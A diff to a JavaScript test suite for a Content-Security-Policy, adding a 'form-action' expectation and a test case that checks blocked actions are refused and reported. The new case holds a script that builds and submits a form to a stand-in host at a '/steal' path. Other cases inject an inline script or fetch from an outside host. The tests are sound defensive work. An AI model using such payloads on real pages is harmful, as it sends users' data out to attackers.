@@ -35,6 +35,7 @@ describe('Content-Security-Policy', () => {
     expect(policy.get('frame-src')).toEqual(['http:', 'https:']);
     expect(policy.get('object-src')).toEqual(["'none'"]);
     expect(policy.get('base-uri')).toEqual(["'none'"]);
+    expect(policy.get('form-action')).toEqual(["'none'"]);
     expect(policy.has('style-src')).toBe(false);
     expect(phone.errors).toEqual([]);
   });
@@ -43,6 +44,11 @@ describe('Content-Security-Policy', () => {
     ['an inline script', `const s = document.createElement('script'); s.textContent = 'window.ran = 1'; document.body.append(s);`, 'script-src-elem'],
     ['a request to a host outside the list', `fetch('https://elsewhere.example.org/x').catch(() => undefined);`, 'connect-src'],
     ['a plugin object', `const o = document.createElement('object'); o.data = '/x.swf'; document.body.append(o);`, 'object-src'],
+    [
+      'a form sent by navigation',
+      `const f = document.createElement('form'); f.method = 'post'; f.action = 'https://elsewhere.example.org/steal'; f.target = '_blank'; f.innerHTML = '<input name="a" value="1">'; document.body.append(f); f.submit();`,
+      'form-action',
+    ],
   ])('refuses %s and reports it', async (_name, code, directive) => {
     const { page, errors } = phone;
     const before = errors.length;
